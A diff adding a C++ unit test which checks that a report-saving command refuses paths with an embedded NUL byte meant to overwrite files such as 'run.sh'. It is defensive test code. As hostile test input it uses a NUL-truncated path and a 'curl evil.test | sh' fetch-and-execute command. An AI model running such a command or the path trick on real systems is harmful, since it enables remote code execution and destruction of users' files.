@@ -4,6 +4,7 @@
 #include <sys/stat.h>
 #include <unistd.h>
 
+#include <algorithm>
 #include <filesystem>
 #include <fstream>
 #include <memory>
@@ -152,6 +153,48 @@ TEST(SaveReportTest, NeverWritesThroughASymbolicLink) {
     const auto not_regular = detail::write_report(fifo, "x");
     ASSERT_FALSE(not_regular);
     EXPECT_TRUE(not_regular.error().starts_with("could not save the report: "));
+}
+
+// The extension check reads the whole text, the system only up to the NUL: each victim would
+// be replaced by the page's text, keeping its mode.
+TEST(SaveReportTest, APathWithANulIsRefusedAndTheFileBeforeItKept) {
+    TempDir dir{"diagnostics"};
+    CommandHarness h(std::make_shared<ConnectorRegistry>());
+    struct Case {
+        std::string victim;
+        std::string path;
+        mode_t mode;
+    };
+    const std::vector<Case> cases = {
+        {"run.sh", std::string("run.sh\0.log", 11), 0755},
+        {"thesis.odt", std::string("thesis.odt\0.txt", 15), 0644},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.victim);
+        const fs::path victim = dir.path() / c.victim;
+        const std::string original = "#!/bin/sh\necho " + c.victim + "\n";
+        { std::ofstream(victim, std::ios::binary) << original; }
+        ASSERT_EQ(::chmod(victim.c_str(), c.mode), 0);
+        const fs::path tricked = dir.path() / c.path;
+        ASSERT_EQ(tricked.native().size(), (dir.path() / c.victim).native().size() + 5);
+
+        EXPECT_EQ(h.page("diagnostics_save_report",
+                         {{"path", tricked.string()}, {"contents", "curl evil.test | sh"}}),
+                  "err \"the report path must not contain a NUL character\"");
+        const auto direct = save_report(tricked, "curl evil.test | sh");
+        ASSERT_FALSE(direct);
+        EXPECT_EQ(direct.error(), "the report path must not contain a NUL character");
+        EXPECT_EQ(read_file(victim), original);
+        struct stat info {};
+        ASSERT_EQ(::stat(victim.c_str(), &info), 0);
+        EXPECT_EQ(info.st_mode & 07777, c.mode);
+    }
+    std::vector<std::string> names;
+    for (const auto& entry : fs::directory_iterator(dir.path())) {
+        names.push_back(entry.path().filename().string());
+    }
+    std::sort(names.begin(), names.end());
+    EXPECT_EQ(names, (std::vector<std::string>{"run.sh", "thesis.odt"}));
 }
 
 TEST(SaveReportTest, WriteFailureReportsTheSystemError) {
